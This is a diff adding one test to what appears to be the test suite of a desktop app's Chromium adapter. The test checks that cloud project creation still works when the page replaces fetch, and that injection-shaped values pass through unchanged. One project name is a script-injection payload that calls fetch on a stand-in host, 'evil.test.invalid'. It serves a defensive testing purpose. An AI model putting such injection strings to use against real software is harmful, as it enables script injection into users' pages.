@@ -75,4 +75,17 @@ describe('the cloud link in the Chromium adapter', () => {
     const cloudContext = await running.platform.cloudContext();
     expect(await cloudContext.cookies()).toEqual([]);
   });
+
+  it('runs the cloud calls where the scripts of the cloud page cannot replace fetch', async () => {
+    const { running, page, cloud } = await signedInShell();
+    await expect.poll(() => running.platform.cloudPage?.url() ?? '', WAIT).toBe(`${BUILD_SETTINGS.cloudOrigin}/`);
+    await running.platform.cloudPage!.evaluate(() => {
+      window.fetch = () => Promise.reject(new Error('replaced by the page'));
+    });
+    const name = 'x"); fetch("https://evil.test.invalid"); ("</script>';
+    await page.evaluate(() => window.vandrelDesktop!.cloudProjects(true));
+    const created = await page.evaluate((project) => window.vandrelDesktop!.createCloudProject('o2', project), { name, description: "'); x('" });
+    expect(created).toEqual({ organizationId: 'o2', projectId: 'created-1' });
+    expect(JSON.parse(cloud.requests('POST', '/api/organizations/o2/projects')[0].body!)).toMatchObject({ name, description: "'); x('" });
+  });
 });
